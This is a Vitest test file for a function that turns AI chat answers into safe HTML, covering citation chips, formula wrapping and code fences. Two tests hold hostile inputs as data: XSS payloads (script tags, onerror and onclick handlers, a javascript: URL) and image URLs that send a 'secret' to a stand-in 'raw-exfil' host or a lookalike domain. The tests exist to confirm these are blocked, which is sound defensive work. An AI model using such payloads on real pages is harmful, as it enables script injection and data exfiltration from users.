// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { normalizeAiChatContentForHtml } from './ai_chat_content_normalizer';

const cite = (json: string, label = '1') => `[[bubble json=${json}]]${label}[[/bubble]]`;
const a = '{"audio_id":"7","line_id":3,"name":"Standup"}';
const b = '{"audio_id":"8","line_id":4}';

/** The rendered tree, so the expectations do not depend on how the serialiser spells entities. */
function dom(content: string): HTMLElement {
  const body = document.createElement('div');
  body.innerHTML = normalizeAiChatContentForHtml(content);
  return body;
}

function groups(content: string): { count: string; sources: unknown }[] {
  return [...dom(content).querySelectorAll('bubblegroup')].map((g) => ({
    count: g.textContent ?? '',
    sources: JSON.parse(g.getAttribute('sources') ?? 'null'),
  }));
}

describe('normalizeAiChatContentForHtml', () => {
  it.each(['', '  \n \n\t'])('gives nothing for blank text %j', (text) => {
    expect(normalizeAiChatContentForHtml(text)).toBe('');
  });

  it('turns a lone decodable citation into a group of one with its object, quotes escaped', () => {
    const html = normalizeAiChatContentForHtml(`Said so ${cite(a)}.`);
    expect(html).toContain('&quot;audio_id&quot;:&quot;7&quot;');
    expect(groups(`Said so ${cite(a)}.`)).toEqual([{ count: '1', sources: [{ audio_id: '7', line_id: 3, name: 'Standup' }] }]);
  });

  it.each([
    ['a blank', `${cite(a)} \t${cite(b)}`, ['2']],
    ['a line break', `${cite(a)}\n${cite(b)}`, ['1', '1']],
    ['a url citation', `${cite(a)}[[bubble url=https://x.test]]Site[[/bubble]]${cite(b)}`, ['1', '1']],
  ])('groups citations separated by %s', (_name, text, counts) => {
    expect(groups(text).map((g) => g.count)).toEqual(counts);
  });

  it('keeps undecodable citations as single chips only when nothing in the run decodes', () => {
    const none = dom(`${cite('{bad')} ${cite('nope', '2')}`);
    expect([...none.querySelectorAll('bubble')].map((e) => [e.getAttribute('json'), e.textContent])).toEqual([
      ['{bad', '1'],
      ['nope', '2'],
    ]);
    const some = dom(`${cite('{bad')} ${cite(a)}`);
    expect([some.querySelectorAll('bubble').length, some.querySelectorAll('bubblegroup').length, some.textContent?.trim()]).toEqual([0, 1, '1']);
  });

  it('makes a url citation a chip with its label, and ends a value at the first "]]"', () => {
    const page = dom('See [[bubble url=https://x.test/a?b=1&c=2]]Site[[/bubble]]');
    expect([page.querySelector('bubble')?.getAttribute('url'), page.querySelector('bubble')?.textContent]).toEqual(['https://x.test/a?b=1&c=2', 'Site']);
    const cut = dom('[[bubble url=https://x.test]]tail]]Label[[/bubble]]').querySelector('bubble');
    expect([cut?.getAttribute('url'), cut?.textContent]).toEqual(['https://x.test', 'tail]]Label']);
  });

  it('never lets markup in a citation or around its token out as elements or handlers', () => {
    const html = normalizeAiChatContentForHtml(
      '[x](@@AI_CHAT_BUBBLE_0@@) [[bubble url=" onclick=alert(1) "]]<img src=x onerror=alert(1)>[[/bubble]] [[bubble url=javascript:alert(1)]]j[[/bubble]] <script>alert(1)</script>',
    );
    const page = document.createElement('div');
    page.innerHTML = html;
    expect(page.querySelectorAll('script, img, [onclick], [onerror]').length).toBe(0);
    expect(html).not.toContain('<script');
  });

  it("fetches an answer's pictures only from the cloud's origin, or shows them inline", () => {
    const cloud = new Set(['https://cloud.example']);
    const answer =
      '<img src="https://cloud.example/pictures/a.png?size=2"><img src="https://canary.example/raw-exfil?secret=meeting-key-points">' +
      '<img src="https://cloud.example.evil.example/c.png"><img src="https://user:pw@cloud.example/d.png">' +
      '<img src="http://cloud.example/e.png"><img src="/f.png"><img src="data:image/png;base64,AAAA">';
    const sources = (origins?: ReadonlySet<string>) => {
      const page = document.createElement('div');
      page.innerHTML = normalizeAiChatContentForHtml(answer, origins);
      return [...page.querySelectorAll('img')].map((img) => img.getAttribute('src'));
    };
    expect(sources(cloud)).toEqual(['https://cloud.example/pictures/a.png?size=2', null, null, null, null, null, 'data:image/png;base64,AAAA']);
    // With no cloud known, only inline pictures are shown; a Markdown picture follows the same rule.
    expect(sources()).toEqual([null, null, null, null, null, null, 'data:image/png;base64,AAAA']);
    const markdown = (origins: ReadonlySet<string>) =>
      normalizeAiChatContentForHtml('![a](https://cloud.example/a.png) ![b](https://canary.example/raw-exfil?secret=x)', origins);
    expect(markdown(cloud)).toBe('<p><img src="https://cloud.example/a.png" alt="a" /> <img alt="b" /></p>\n');
  });

  it.each([
    ['a bare formula paragraph', '\\frac{a}{b} = c', 'texblock', '\\frac{a}{b} = c'],
    ['a parenthesised formula', 'Growth (\\Delta x) was small', 'tex', '\\Delta x'],
    ['a full-width parenthesised formula', '增长（\\Delta x）很小', 'tex', '\\Delta x'],
    ['an indented narrative line', '   \\text{Profit} = \\text{Revenue} - \\text{Cost}', 'tex', '\\text{Profit} = \\text{Revenue} - \\text{Cost}'],
    ['a latex fence with a formula', '```latex\n\\frac{a}{b} = c\n```', 'texblock', '\\frac{a}{b} = c'],
    ['a KaTeX fence in capitals', 'Intro\n\n```KaTeX\n\\sqrt{x} = 2\n```\n\nafter', 'texblock', '\\sqrt{x} = 2'],
  ])('wraps %s', (_name, text, tag, formula) => {
    expect([...dom(text).querySelectorAll(tag)].map((e) => e.textContent)).toEqual([formula]);
  });

  it.each([
    ['a citation token', `\\frac{a}{b} = c ${cite(a)}`, 0],
    ['a CJK character', '\\frac{a}{b} = c 中', 0],
    ['an HTML tag', '\\frac{a}{b} = <b>c</b>', 0],
    ['a dollar sign', '\\frac{a}{b} = c costs $', 0],
    ['a list dash', '- \\frac{a}{b} = c', 0],
    ['no significant character', '\\alpha \\beta', 0],
    ['a parenthesis after a letter', 'f(\\alpha)', 0],
    // The block is a display formula of its own; the line in it is not wrapped again.
    ['a narrative line in a display block', '$$\n\\text{Profit} = 1\n$$', 1],
  ])('leaves a formula-like text with %s unwrapped', (_name, text, displayBlocks) => {
    const page = dom(text);
    expect([page.querySelectorAll('tex').length, page.querySelectorAll('texblock').length]).toEqual([0, displayBlocks]);
  });

  it.each([
    ['E = mc^2', 'E = mc^2'],
    ['x + 1', 'x + 1'],
  ])('keeps a latex fence around %s as code', (body, code) => {
    expect(dom(`\`\`\`latex\n${body}\n\`\`\``).querySelector('pre code')?.textContent?.trim()).toBe(code);
  });

  it('wraps a parenthesised formula inside a code fence too, and an unclosed fence protects the rest', () => {
    expect(dom('```\ny (\\Delta x)\n```').querySelector('pre code')?.textContent).toContain('(\\(\\Delta x\\))');
    expect(dom('```\ncode\n\n\\frac{a}{b} = c').querySelectorAll('texblock').length).toBe(0);
  });

  it('renders tables, code and citations together', () => {
    const page = dom(`| A | B |\n|---|---|\n| 1 | 2 |\n\n\`\`\`ts\nconst x = 1;\n\`\`\`\n\nSee ${cite(a)}`);
    expect([page.querySelectorAll('td').length, page.querySelector('pre code')?.textContent, page.querySelectorAll('bubblegroup').length]).toEqual([
      2,
      'const x = 1;\n',
      1,
    ]);
  });
});
